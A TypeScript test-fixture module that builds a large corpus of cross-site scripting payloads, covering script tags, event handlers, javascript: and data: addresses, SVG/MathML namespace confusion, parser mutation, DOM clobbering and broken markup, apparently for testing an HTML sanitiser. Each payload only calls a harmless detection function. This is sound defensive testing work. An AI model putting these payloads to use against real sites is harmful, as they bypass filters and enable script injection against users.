/**
 * Script-injection payloads for the "hostile" content variant. Every payload
 * that would run calls `window.__xss("<its id>")`, so a browser test that
 * defines that function sees any execution. Payloads that would run inside a
 * frame call `top.__xss(...)`; from an opaque-origin frame (data: addresses),
 * where the app's window can't be reached, they post the message
 * "__xss:<id>" to the top window instead, which a test can listen for.
 *
 * Classes: script elements, event-handler attributes over many events,
 * javascript: links and frame addresses, data: links and frame addresses,
 * SVG and MathML namespace confusion, parser mutation, DOM clobbering, and
 * broken or deeply nested markup.
 */

export type PayloadClass =
  'script' | 'event' | 'javascript-url' | 'data-url' | 'namespace' | 'mutation' | 'clobbering' | 'broken';

/**
 * Entries are built by family(), which fills id and html from the same string. The frame key is
 * either true or absent, never false, so test it for truthiness rather than comparing it with
 * false.
 */
export interface Payload {
  /**
   * Unique over the whole corpus as long as every family() call in HOSTILE_CORPUS has its own
   * prefix. It holds only lowercase letters, digits and hyphens, and must stay that way: it is
   * pasted unescaped into a quoted script string, into a regular expression literal by bare(), and
   * into id and name attributes such as "f-js-url-018".
   */
  id: string;
  /**
   * Two families share 'event' (prefixes event and user-event) and two share 'javascript-url'
   * (prefixes js-url and map), so the class alone does not say which list an entry came from; the
   * id prefix does.
   */
  class: PayloadClass;
  /**
   * Raw markup, often unbalanced, and in places holding real tab, newline or NUL characters.
   * Trimming it, closing its tags or normalising its whitespace turns it into a different test
   * case.
   */
  html: string;
  /** Holds a frame element: usable as a map snippet. */
  frame?: boolean;
}

/** The call a payload makes, written for a double-quoted attribute or a script body. */
const call = (id: string) => `window.__xss('${id}')`;
/** The same without quotes, for unquoted attribute values. */
const bare = (id: string) => `window.__xss(/${id}/.source)`;
/** The call from inside a frame. */
const fromFrame = (id: string) => `try{top.__xss('${id}')}catch(e){top.postMessage('__xss:${id}','*')}`;

/**
 * Needs Node's Buffer when the module loads. The result uses only letters, digits, "+", "/" and
 * "=", so markup that has both kinds of quote can sit in a quoted attribute without further
 * escaping; b64('hi') gives "aGk=". One payload reads it back with atob, which yields one
 * character per byte, so that round trip is exact only for ASCII text.
 */
const b64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');
/**
 * Writes each character as a decimal reference: entities('ja') gives "&#106;&#97;". The HTML
 * parser decodes these in an attribute value before the value is used as a script or an address,
 * so the browser ends up with the plain text. Input must stay within the Basic Multilingual Plane:
 * the spread splits by code point but charCodeAt(0) reads one UTF-16 unit, so an astral character
 * would lose its second half.
 */
const entities = (text: string) => [...text].map((c) => `&#${c.charCodeAt(0)};`).join('');
/**
 * The hexadecimal counterpart, in lowercase digits without padding: hexEntities('ja') gives
 * "&#x6a;&#x61;". It has the same limit on astral characters.
 */
const hexEntities = (text: string) => [...text].map((c) => `&#x${c.charCodeAt(0).toString(16)};`).join('');

/**
 * A function rather than a finished string, because the id comes from the payload's position in
 * its list and is known only when family() runs. A maker may use the id several times in one piece
 * of markup, and the same id yields the same markup each time.
 */
type Maker = (id: string) => string;

/**
 * Numbers the makers by their position, so inserting, removing or moving one renumbers those after
 * it; append to a list if existing ids are to keep their meaning. The frame flag is set for the
 * whole family and is not worked out from the markup.
 */
function family(cls: PayloadClass, prefix: string, makers: Maker[], frame = false): Payload[] {
  return makers.map((make, n) => {
    // Counting starts at 1: the first maker of 'script' gets "script-001" and the twelfth of 'map'
    // gets "map-012". Three digits keep text order equal to list order up to 999; padStart does
    // not shorten, so a thousandth entry would get four digits and sort out of place.
    const id = `${prefix}-${String(n + 1).padStart(3, '0')}`;
    // The id passed to the maker is the one stored beside the markup, so an id reported by a
    // running payload leads straight back to its entry. Spreading an empty object adds no frame
    // key at all, which keeps it absent for ordinary families.
    return { id, class: cls, html: make(id), ...(frame ? { frame: true } : {}) };
  });
}

const SCRIPTS: Maker[] = [
  (id) => `<script>${call(id)}</script>`,
  (id) => `<SCRIPT>${call(id)}</SCRIPT>`,
  (id) => `<script type="text/javascript">${call(id)}</script>`,
  (id) => `<script type="module">${call(id)}</script>`,
  (id) => `<script type="text/ecmascript">${call(id)}</script>`,
  (id) => `<script language="javascript">${call(id)}</script>`,
  (id) => `<script async>${call(id)}</script>`,
  (id) => `<script defer>${call(id)}</script>`,
  (id) => `<script\n>${call(id)}</script\n>`,
  (id) => `<script x="y">${call(id)}</script>`,
  (id) => `<script>/*<![CDATA[*/${call(id)}/*]]>*/</script>`,
  (id) => `<script>${call(id)}//</script >`,
  (id) => `<scr<script>ipt>${call(id)}</scr</script>ipt>`,
  (id) => `<<script>script>${call(id)}<</script>/script>`,
  (id) => `<div><p><script>${call(id)}</script></p></div>`,
  (id) => `<noscript></noscript><script>${call(id)}</script>`,
  (id) => `<script src="data:text/javascript,${encodeURIComponent(call(id))}"></script>`,
  (id) => `<script src="data:application/javascript;base64,${b64(call(id))}"></script>`,
  (id) => `<script/src="data:,${encodeURIComponent(call(id))}"></script>`,
  (id) => `<script>eval(atob('${b64(call(id))}'))</script>`,
  (id) => `<script>setTimeout(function(){${call(id)}},0)</script>`,
  (id) => `<script>\\u0077indow.__xss('${id}')</script>`,
  (id) => `<script>[].constructor.constructor("${call(id).replace(/'/g, '\\x27')}")()</script>`,
  (id) => `<svg><script>${call(id)}</script></svg>`,
  (id) => `<svg><script href="data:text/javascript,${encodeURIComponent(call(id))}"/></svg>`,
  (id) => `<svg><script xlink:href="data:text/javascript,${encodeURIComponent(call(id))}"></script></svg>`,
  (id) => `<template><script>${call(id)}</script></template>`,
  (id) => `<script>document.write('<img src=x onerror=${bare(id)}>')</script>`,
];

/** Events that fire by themselves, each on an element that fires it. */
const AUTO_EVENTS: Maker[] = [
  (id) => `<img src="x" onerror="${call(id)}">`,
  (id) => `<img src=x onerror=${bare(id)}>`,
  (id) => `<IMG SRC=x ONERROR=${bare(id)}>`,
  (id) => `<img src=x onError="${call(id)}">`,
  (id) => `<img src onerror="${call(id)}">`,
  (id) => `<img src="x:x" onerror="${call(id)}">`,
  (id) => `<img srcset="x" onerror="${call(id)}">`,
  (id) => `<image src="x" onerror="${call(id)}">`,
  (id) => `<picture><source srcset="x"><img onerror="${call(id)}"></picture>`,
  (id) => `<svg onload="${call(id)}"></svg>`,
  (id) => `<svg/onload=${bare(id)}>`,
  (id) => `<body onload="${call(id)}">`,
  (id) => `<iframe onload="${call(id)}"></iframe>`,
  (id) => `<input autofocus onfocus="${call(id)}">`,
  (id) => `<select autofocus onfocus="${call(id)}"></select>`,
  (id) => `<textarea autofocus onfocus="${call(id)}"></textarea>`,
  (id) => `<button autofocus onfocus="${call(id)}">ok</button>`,
  (id) => `<div contenteditable autofocus onfocus="${call(id)}">edit</div>`,
  (id) => `<a href="#" autofocus onfocusin="${call(id)}">focus</a>`,
  (id) => `<input onblur="${call(id)}" autofocus><input autofocus>`,
  (id) => `<details open ontoggle="${call(id)}"><summary>more</summary></details>`,
  (id) => `<video src="x" onerror="${call(id)}"></video>`,
  (id) => `<audio src="x" onerror="${call(id)}"></audio>`,
  (id) => `<video><source src="x" onerror="${call(id)}"></video>`,
  (id) => `<video src="x" onloadstart="${call(id)}"></video>`,
  (id) => `<audio src="x" onloadstart="${call(id)}"></audio>`,
  (id) => `<object data="x" onerror="${call(id)}"></object>`,
  (id) => `<style onload="${call(id)}"></style>`,
  (id) => `<link rel="stylesheet" href="x" onerror="${call(id)}">`,
  (id) => `<marquee onstart="${call(id)}">news</marquee>`,
  (id) => `<style>@keyframes xss{}</style><div style="animation-name:xss" onanimationstart="${call(id)}"></div>`,
  (id) => `<div style="animation:xss 1ms" onanimationend="${call(id)}"></div>`,
  (id) => `<div style="animation:xss 1ms" onwebkitanimationstart="${call(id)}"></div>`,
  (id) => `<svg><animate onbegin="${call(id)}" attributeName="x" dur="1s"/></svg>`,
  (id) => `<svg><set onbegin="${call(id)}" attributeName="x" to="1"/></svg>`,
  (id) => `<svg><animate onend="${call(id)}" attributeName="x" dur="0.01s"/></svg>`,
  (id) => `<svg><discard onbegin="${call(id)}"/></svg>`,
  (id) => `<svg><image href="x" onerror="${call(id)}"/></svg>`,
  (id) => `<body onpageshow="${call(id)}">`,
  (id) => `<img src=x onerror=&#119;indow.__xss('${id}')>`,
  (id) => `<img src="x" onerror="${entities(call(id))}">`,
  (id) => `<img src="x" onerror="${hexEntities(call(id))}">`,
  (id) => `<img\tsrc=x\nonerror=${bare(id)}>`,
  (id) => `<img src=x onerror  =  "${call(id)}">`,
  (id) => `<img/src="x"/onerror="${call(id)}">`,
  (id) => `<input type="image" src="x" onerror="${call(id)}">`,
  (id) => `<embed src="x" onload="${call(id)}">`,
  (id) => `<frameset onload="${call(id)}">`,
  (id) => `<iframe src="about:blank" onload="${call(id)}"></iframe>`,
  (id) => `<track src="x" onerror="${call(id)}">`,
];

/** Events the reader triggers, each on a block the size of a finger. */
const USER_EVENTS = [
  'onclick',
  'ondblclick',
  'onauxclick',
  'oncontextmenu',
  'onmousedown',
  'onmouseup',
  'onmouseover',
  'onmouseenter',
  'onmouseleave',
  'onmousemove',
  'onmouseout',
  'onpointerdown',
  'onpointerup',
  'onpointerover',
  'onpointerenter',
  'onpointermove',
  'onpointerleave',
  'onpointerout',
  'onpointercancel',
  'ongotpointercapture',
  'onlostpointercapture',
  'ontouchstart',
  'ontouchend',
  'ontouchmove',
  'ontouchcancel',
  'onkeydown',
  'onkeyup',
  'onkeypress',
  'onbeforeinput',
  'oninput',
  'onchange',
  'onselect',
  'onselectstart',
  'onfocus',
  'onblur',
  'onfocusin',
  'onfocusout',
  'onwheel',
  'onscroll',
  'onscrollend',
  'oncopy',
  'oncut',
  'onpaste',
  'onbeforecopy',
  'onbeforecut',
  'onbeforepaste',
  'ondrag',
  'ondragstart',
  'ondragend',
  'ondragenter',
  'ondragover',
  'ondragleave',
  'ondrop',
  'onsubmit',
  'onreset',
  'oninvalid',
  'onsearch',
  'ontoggle',
  'onbeforetoggle',
  'onanimationiteration',
  'onanimationcancel',
  'ontransitionstart',
  'ontransitionrun',
  'ontransitionend',
  'ontransitioncancel',
  'oncanplay',
  'oncanplaythrough',
  'ondurationchange',
  'onemptied',
  'onended',
  'onloadeddata',
  'onloadedmetadata',
  'onpause',
  'onplay',
  'onplaying',
  'onprogress',
  'onratechange',
  'onseeked',
  'onseeking',
  'onstalled',
  'onsuspend',
  'ontimeupdate',
  'onvolumechange',
  'onwaiting',
  'onresize',
  'onshow',
  'oncontentvisibilityautostatechange',
  'onsecuritypolicyviolation',
  'onslotchange',
];
/**
 * An entry is a tag name, optionally followed by a space and attributes; the name must come first
 * because the end tag is cut from it. Changing the length or order of this list pairs the events
 * with different elements.
 */
const HOSTS = ['div', 'a href="#"', 'span', 'p', 'button', 'b', 'section', 'label', 'li', 'h2'];

/**
 * Each event name becomes one maker, and n is fixed here, before any id exists. Since map keeps
 * the order, n also matches the number family() gives: onclick has n = 0 and becomes
 * user-event-001 on a div, and ondblclick has n = 1 and becomes user-event-002 on a link.
 */
const USER: Maker[] = USER_EVENTS.map((event, n) => (id) => {
  // The hosts are used in rotation: with ten of them, n = 4 (onmousedown) lands on the button and
  // n = 10 (onmouseout) starts again at the div. While the list has entries the index is in range,
  // so the fallback would apply only to an empty list, where n % 0 is NaN.
  const host = HOSTS[n % HOSTS.length] ?? 'div';
  // Drops the attributes so that the end tag is valid: 'a href="#"' gives "a", while 'div' has no
  // space and comes back whole.
  const tag = host.split(' ')[0];
  // tabindex lets elements that are not focusable by themselves take focus, which the focus and
  // key events need. display:block makes inline hosts such as span and b respect the minimum
  // height. The visible text is the same for every event, so a test has to tell blocks apart by
  // the event attribute or the id in the handler.
  return `<${host} ${event}="${call(id)}" tabindex="0" style="display:block;min-height:44px">Tap here for the offer</${tag}>`;
});

const JAVASCRIPT_URLS: Maker[] = [
  (id) => `<a href="javascript:${call(id)}">See the offer</a>`,
  (id) => `<a href="JaVaScRiPt:${call(id)}">See the offer</a>`,
  (id) => `<a href=" javascript:${call(id)}">See the offer</a>`,
  (id) => `<a href="\tjavascript:${call(id)}">See the offer</a>`,
  (id) => `<a href="java&#x09;script:${call(id)}">See the offer</a>`,
  (id) => `<a href="java&#x0A;script:${call(id)}">See the offer</a>`,
  (id) => `<a href="java&#x0D;script:${call(id)}">See the offer</a>`,
  (id) => `<a href="${entities('javascript:')}${call(id)}">See the offer</a>`,
  (id) => `<a href="&#x6A;avascript:${call(id)}">See the offer</a>`,
  (id) => `<a href="jav&#97;script:${call(id)}">See the offer</a>`,
  (id) => `<a href="javascript&colon;${call(id)}">See the offer</a>`,
  (id) => `<a href="javascript://%0a${call(id)}">See the offer</a>`,
  (id) => `<a href="javascript:void(0);${call(id)}">See the offer</a>`,
  (id) => `<a href=javascript:${bare(id)}>See the offer</a>`,
  (id) => `<a href="&#0000106avascript:${call(id)}">See the offer</a>`,
  (id) => `<form action="javascript:${call(id)}"><input type="submit" value="Send"></form>`,
  (id) => `<form><button formaction="javascript:${call(id)}">Send</button></form>`,
  (id) => `<form id="f-${id}"></form><button form="f-${id}" formaction="javascript:${call(id)}">Send</button>`,
  (id) =>
    `<map name="m-${id}"><area shape="rect" coords="0,0,300,60" href="javascript:${call(id)}"></map><img usemap="#m-${id}" src="x" width="300" height="60" alt="map">`,
  (id) => `<embed src="javascript:${call(id)}">`,
  (id) => `<object data="javascript:${call(id)}"></object>`,
  (id) => `<base href="javascript:${call(id)}//"><a href="/">home</a>`,
  (id) => `<meta http-equiv="refresh" content="0;url=javascript:${call(id)}">`,
  (id) => `<link rel="prefetch" href="javascript:${call(id)}">`,
  (id) => `<img src="javascript:${call(id)}">`,
  (id) => `<isindex action="javascript:${call(id)}" type="image">`,
  (id) => `<svg><a xlink:href="javascript:${call(id)}"><text x="20" y="20">See the offer</text></a></svg>`,
  (id) => `<svg><a href="javascript:${call(id)}"><rect width="300" height="44" fill="#09f"/></a></svg>`,
  (id) =>
    `<svg><a><animate attributeName="href" values="javascript:${call(id)}"/><text x="20" y="20">See the offer</text></a></svg>`,
  (id) =>
    `<svg><a><set attributeName="href" to="javascript:${call(id)}"/><text x="20" y="20">See the offer</text></a></svg>`,
  (id) => `<math><mtext><a href="javascript:${call(id)}">See the offer</a></mtext></math>`,
  (id) => `<math href="javascript:${call(id)}">See the offer</math>`,
  (id) => `<iframe src="javascript:${fromFrame(id)}"></iframe>`,
  (id) => `<iframe src="JAVASCRIPT:${fromFrame(id)}"></iframe>`,
  (id) => `<iframe src=" javascript:${fromFrame(id)}"></iframe>`,
  (id) => `<iframe src="&#106;avascript:${fromFrame(id)}"></iframe>`,
  (id) => `<iframe src="javascript&colon;${fromFrame(id)}"></iframe>`,
  (id) => `<iframe src="java\tscript:${fromFrame(id)}"></iframe>`,
  (id) => `<iframe srcdoc="<script>${fromFrame(id)}</script>"></iframe>`,
  (id) => `<iframe srcdoc="&lt;img src=x onerror=&quot;${fromFrame(id)}&quot;&gt;"></iframe>`,
  (id) => `<object type="text/html" data="javascript:${fromFrame(id)}"></object>`,
];

/** Map snippets the offer details page takes a frame address from. */
export const FRAME_MAKERS: Maker[] = [
  (id) => `<iframe src="javascript:${fromFrame(id)}" width="600" height="450"></iframe>`,
  (id) => `<iframe src="JavaScript:${fromFrame(id)}" width="600" height="450"></iframe>`,
  (id) => `<iframe src=" javascript:${fromFrame(id)}" width="600" height="450"></iframe>`,
  (id) => `<iframe src="data:text/html,<script>${fromFrame(id)}</script>" width="600" height="450"></iframe>`,
  (id) =>
    `<iframe src="data:text/html;base64,${b64(`<script>${fromFrame(id)}</script>`)}" width="600" height="450"></iframe>`,
  (id) =>
    `<iframe src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${fromFrame(id).replace(/'/g, '&quot;')}'/>" width="600" height="450"></iframe>`,
  (id) => `<iframe src="&#106;avascript:${fromFrame(id)}" width="600" height="450"></iframe>`,
  (id) => `<iframe src="javascript&colon;${fromFrame(id)}" width="600" height="450"></iframe>`,
  (id) => `<iframe src="java\tscript:${fromFrame(id)}" width="600" height="450"></iframe>`,
  (id) => `<iframe src="javascript://%0a${fromFrame(id)}" width="600" height="450"></iframe>`,
  (id) =>
    `<iframe srcdoc="<script>${fromFrame(id)}</script>" src="data:text/html,<script>${fromFrame(id)}</script>"></iframe>`,
  (id) => `<iframe onload="${call(id)}" src="javascript:${fromFrame(id)}"></iframe>`,
];

/**
 * Quoting is the delicate part. With a double-quoted attribute outside and single-quoted SVG
 * attributes inside, the quotes of fromFrame() are rewritten as &quot;, which the outer HTML parse
 * turns into plain double quotes before the SVG is read. The base64 entries need no such step. The
 * last entry uses call() instead, because an external script runs in the page that includes it,
 * not in a document of its own.
 */
const DATA_URLS: Maker[] = [
  (id) => `<iframe src="data:text/html,%3Cscript%3E${encodeURIComponent(fromFrame(id))}%3C/script%3E"></iframe>`,
  (id) => `<object data="data:text/html,<script>${fromFrame(id)}</script>"></object>`,
  (id) => `<object data="data:text/html;base64,${b64(`<script>${fromFrame(id)}</script>`)}"></object>`,
  (id) => `<embed src="data:text/html,<script>${fromFrame(id)}</script>">`,
  (id) =>
    `<embed src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${fromFrame(id)}"/>`)}">`,
  (id) =>
    `<object data="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg'><script>${fromFrame(id)}</script></svg>"></object>`,
  (id) => `<a href="data:text/html,<script>${fromFrame(id)}</script>">See the offer</a>`,
  (id) =>
    `<a href="data:text/html;base64,${b64(`<script>${fromFrame(id)}</script>`)}" target="_blank">See the offer</a>`,
  (id) => `<form action="data:text/html,<script>${fromFrame(id)}</script>"><button>Send</button></form>`,
  (id) =>
    `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${fromFrame(id).replace(/'/g, '&quot;')}'/>">`,
  (id) =>
    `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id="u" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${call(id)}"/></svg>`)}#u"/></svg>`,
  (id) =>
    `<math><maction actiontype="statusline" xlink:href="data:text/html,<script>${fromFrame(id)}</script>">See</maction></math>`,
  (id) =>
    `<iframe src="data:application/xhtml+xml;base64,${b64(`<html xmlns="http://www.w3.org/1999/xhtml"><script>${fromFrame(id)}</script></html>`)}"></iframe>`,
  (id) => `<script src="data:;base64,${b64(call(id))}"></script>`,
];

/**
 * These depend on one tag being read differently by namespace. In HTML, style holds raw text, so
 * an img inside it is only characters; within svg or math, style is an ordinary element, and the
 * img start tag leaves the foreign content and becomes a real image. Missing end tags are part of
 * the case, since balancing them changes the resulting tree. Where the image sits inside a quoted
 * title, bare() is used because it contains no quote that would end the title early.
 */
const NAMESPACE: Maker[] = [
  (id) => `<svg><style><img src=x onerror="${call(id)}"></style></svg>`,
  (id) => `<svg></p><style><a id="</style><img src=1 onerror=${bare(id)}>">`,
  (id) => `<math><mtext><table><mglyph><style><img src=x onerror="${call(id)}">`,
  (id) => `<math><mi><mglyph><svg><mtext><textarea><a title="</textarea><img src=x onerror=${bare(id)}>">`,
  (id) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${call(id)}">`,
  (id) => `<svg><foreignObject><img src=x onerror="${call(id)}"></foreignObject></svg>`,
  (id) =>
    `<svg><foreignObject><iframe srcdoc="&lt;script&gt;${fromFrame(id)}&lt;/script&gt;"></iframe></foreignObject></svg>`,
  (id) => `<math><annotation-xml encoding="text/html"><img src=x onerror="${call(id)}"></annotation-xml></math>`,
  (id) => `<svg><desc><img src=x onerror="${call(id)}"></desc></svg>`,
  (id) => `<svg><title><img src=x onerror="${call(id)}"></title></svg>`,
  (id) => `<math><style><img src=x onerror="${call(id)}"></style></math>`,
  (id) => `<svg><![CDATA[><img src=x onerror=${bare(id)}>]]></svg>`,
  (id) =>
    `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${bare(id)}>"></style></h1>`,
  (id) => `<svg><p><style><g title="</style><img src=x onerror=${bare(id)}>">`,
  (id) =>
    `<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><style><a title="</style><img src='#' onerror='${call(id).replace(/'/g, '&quot;')}'>">`,
  (id) => `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${call(id)}</handler></svg>`,
  (id) => `<svg><a><rect width="300" height="44" onclick="${call(id)}"/></a></svg>`,
  (id) => `<svg xmlns="http://www.w3.org/2000/svg"><g onload="${call(id)}"/></svg>`,
  (id) => `<svg><style>&lt;img src=x onerror=${bare(id)}&gt;</style></svg>`,
  (id) => `<math><style>&lt;img src=x onerror=${bare(id)}&gt;</style></math>`,
  (id) => `<svg><feImage href="x" onerror="${call(id)}"/></svg>`,
  (id) => `<math><mi xlink:href="javascript:${call(id)}">tap</mi></math>`,
  (id) => `<svg><iframe><img src=x onerror="${call(id)}"></iframe></svg>`,
  (id) => `<math><mglyph><style><img src=x onerror="${call(id)}"></style></mglyph></math>`,
  (id) => `<table><td><svg><style><img src=x onerror="${call(id)}">`,
  (id) => `<svg><noscript><img src=x onerror="${call(id)}"></noscript></svg>`,
];

/**
 * The markup gives different trees depending on the parser's state or on a second parse. In the
 * first entry, with scripting off, "</noscript>" is just part of the title value and there is no
 * image. With scripting on, noscript is raw text that ends at the first "</noscript>", quotes or
 * not, so the img after it becomes an element. Checking such input in one mode and displaying it
 * in the other gives different results. An escaped backtick in these templates comes out as a
 * plain backtick.
 */
const MUTATION: Maker[] = [
  (id) => `<noscript><p title="</noscript><img src=x onerror=${bare(id)}>">`,
  (id) => `<noscript><style></noscript><img src=x onerror="${call(id)}">`,
  (id) => `<xmp><p title="</xmp><img src=x onerror=${bare(id)}>">`,
  (id) => `<noembed><p title="</noembed><img src=x onerror=${bare(id)}>">`,
  (id) => `<noframes><p title="</noframes><img src=x onerror=${bare(id)}>">`,
  (id) => `<iframe><p title="</iframe><img src=x onerror=${bare(id)}>">`,
  (id) => `<textarea><p title="</textarea><img src=x onerror=${bare(id)}>">`,
  (id) => `<title><p title="</title><img src=x onerror=${bare(id)}>">`,
  (id) => `<style><p title="</style><img src=x onerror=${bare(id)}>">`,
  (id) => `<template><p title="</template><img src=x onerror=${bare(id)}>">`,
  (id) => `<listing>&lt;img src=x onerror=${bare(id)}&gt;</listing>`,
  (id) => `<!--><img src=x onerror="${call(id)}">-->`,
  (id) => `<!--<img src="--><img src=x onerror="${call(id)}">">`,
  (id) => `<? foo="><img src=x onerror=${bare(id)}>">`,
  (id) => `<![CDATA[><img src=x onerror=${bare(id)}>]]>`,
  (id) => `<a href="#" title="&lt;/a&gt;&lt;img src=x onerror=${bare(id)}&gt;">read</a>`,
  (id) => `<select><template><style><img src=x onerror="${call(id)}"></style></template></select>`,
  (id) => `<img alt="<x" title="/><img src=x onerror=${bare(id)}>">`,
  (id) => `<a href="#" title="</a><img src=x onerror=${bare(id)}>">read</a>`,
  (id) => `<img src="x\` \`<script>${call(id)}</script>"\`>`,
  (id) => `<div id="d"><img src="x" alt="\`" onerror="${call(id)}"></div>`,
  (id) => `<p><svg><p></svg><img src=x onerror="${call(id)}">`,
  (id) => `<table><form><input type="hidden"></table><img src=x onerror="${call(id)}">`,
  (id) => `<select><option><style><img src=x onerror="${call(id)}"></style></option></select>`,
  (id) => `<div><template shadowrootmode="open"><img src=x onerror="${call(id)}"></template></div>`,
  (id) => `<a title="a&#x2028;"><img src=x onerror="${call(id)}"></a>`,
  (id) => `<object><param name="x" value="<img src=x onerror=${bare(id)}>"></object>`,
];

/**
 * Elements with an id or name can appear as properties of window, document or their form. With
 * clobber-004, a page that has no CONFIG of its own finds a collection at window.CONFIG; its url
 * member is the second link, which turns into its javascript: address when used as a string. Two
 * inputs named "attributes" likewise replace form.attributes. An entry can therefore disturb the
 * page without making a call. The names are fixed rather than built from the id, so rendering
 * several entries together can change what a lookup finds.
 */
const CLOBBERING: Maker[] = [
  (id) => `<div id="app-root"><a href="javascript:${call(id)}">home</a></div>`,
  (id) => `<div id="app"><a id="app" name="href" href="javascript:${call(id)}">app</a></div>`,
  (id) => `<a id="location" href="javascript:${call(id)}">location</a>`,
  (id) =>
    `<a id="CONFIG" href="javascript:${call(id)}">config</a><a id="CONFIG" name="url" href="javascript:${call(id)}">config</a>`,
  (id) => `<form id="settings"><input name="rootUrl" value="javascript:${call(id)}"></form>`,
  (id) => `<form id="document"><input name="cookie"></form><a id="defaultView" href="javascript:${call(id)}">view</a>`,
  (id) => `<img name="getElementById"><img name="querySelector"><a href="javascript:${call(id)}">q</a>`,
  (id) => `<form name="body"><input name="innerHTML"></form><a href="javascript:${call(id)}">b</a>`,
  (id) => `<form><input name="attributes"><input name="attributes"><a href="javascript:${call(id)}">a</a></form>`,
  (id) => `<form id="nodeName"><input name="nodeName"></form><a href="javascript:${call(id)}">n</a>`,
  (id) => `<a id="__proto__" href="javascript:${call(id)}">proto</a>`,
  (id) =>
    `<iframe name="self" srcdoc="<a id='x' href='javascript:${fromFrame(id).replace(/'/g, '&quot;')}'>x</a>"></iframe>`,
  (id) => `<embed name="implementation"><object id="hasOwnProperty"></object><a href="javascript:${call(id)}">h</a>`,
  (id) => `<img name="cookie"><img name="domain"><a id="baseURI" href="javascript:${call(id)}">base</a>`,
  (id) =>
    `<a id="ww_bg" href="javascript:${call(id)}"></a><a id="ww_bg" name="url" href="javascript:${call(id)}">bg</a>`,
  (id) =>
    `<form id="product"><input name="id" value="1"><input name="name" value="<img src=x onerror=${bare(id)}>"></form>`,
];

/**
 * The close string must undo one level in reverse order: nested(2, '<b><i>', '</i></b>', 'x')
 * gives "<b><i><b><i>x</i></b></i></b>". An empty close leaves every level open for the parser to
 * finish at the end of input.
 */
function nested(depth: number, open: string, close: string, inner: string): string {
  // Depth counts repetitions, not elements: 150 times '<b><i>' opens 300 elements. Zero returns
  // the inner markup alone, and a negative depth makes repeat throw a RangeError.
  return open.repeat(depth) + inner + close.repeat(depth);
}

/**
 * In the nested entries the handler sits at the deepest level, so code that stops walking early
 * never reaches it. One entry also shows the call as escaped text beside an image that makes it,
 * so finding the call in the page's text does not prove it ran. The last entry has no ">": at the
 * end of input the parser discards the unfinished tag, and it becomes an image only if following
 * markup supplies one. Its trailing slashes turn whatever joins the handler value into a script
 * comment.
 */
const BROKEN: Maker[] = [
  (id) => nested(300, '<div>', '', `<img src=x onerror="${call(id)}">`),
  (id) => nested(150, '<b><i>', '', `<img src=x onerror="${call(id)}">`),
  (id) => nested(120, '<ul><li>', '</li></ul>', `<img src=x onerror="${call(id)}">`),
  (id) => nested(200, '<span>', '</span>', `<svg onload="${call(id)}">`),
  (id) => nested(100, '<table><tr><td>', '', `<img src=x onerror="${call(id)}">`),
  (id) => `<<img src=x onerror="${call(id)}">>`,
  (id) => `</div></div></p></span></li></ul><img src=x onerror="${call(id)}">`,
  (id) => `<p><b><i></p></b></i><img src=x onerror="${call(id)}">`,
  (id) => `<img """><script>${call(id)}</script>">`,
  (id) => `<table><tr><td><img src=x onerror="${call(id)}"></table></td>`,
  (id) => `<a href='javascript:${call(id).replace(/'/g, '&quot;')}'>unclosed <b>bold <i>italic`,
  (id) => `<div<img src=x onerror="${call(id)}">`,
  (id) => `<img src=x onerror="${call(id)}"/ >`,
  (id) => `<p>text</p></body></html><img src=x onerror="${call(id)}">`,
  (id) => `<html><head></head><body><img src=x onerror="${call(id)}"></body></html>`,
  (id) => `<img src=x onerror="${call(id)}" <b>`,
  (id) => `<<<<>>>><img src=x onerror="${call(id)}">`,
  (id) => `<div style="width:expression(${call(id)})">old</div>`,
  (id) => `<div style="background:url(javascript:${call(id)})">bg</div>`,
  (id) => `<img src=x onerror="${call(id)}"\u0000>`,
  (id) => `<p>&lt;script&gt;${call(id)}&lt;/script&gt;</p><img src=x onerror="${call(id)}">`,
  (id) => `<img src=x onerror=${bare(id)}//`,
];

/**
 * Built once, when the module loads; a new list has no effect until it is spread in here under a
 * prefix of its own. Only the 'map' family passes true, so the frame filter selects exactly those
 * entries, and iframes in other families are left out of it. The filtered list shares its objects
 * with this one, and readonly protects the array only at compile time, not the entries, so a test
 * that changes an entry changes it for both lists.
 */
export const HOSTILE_CORPUS: readonly Payload[] = [
  ...family('script', 'script', SCRIPTS),
  ...family('event', 'event', AUTO_EVENTS),
  ...family('event', 'user-event', USER),
  ...family('javascript-url', 'js-url', JAVASCRIPT_URLS),
  ...family('javascript-url', 'map', FRAME_MAKERS, true),
  ...family('data-url', 'data-url', DATA_URLS),
  ...family('namespace', 'namespace', NAMESPACE),
  ...family('mutation', 'mutation', MUTATION),
  ...family('clobbering', 'clobber', CLOBBERING),
  ...family('broken', 'broken', BROKEN),
];

/** The map snippets, for the field that holds an embedded map. */
export const FRAME_PAYLOADS: readonly Payload[] = HOSTILE_CORPUS.filter((p) => p.frame);
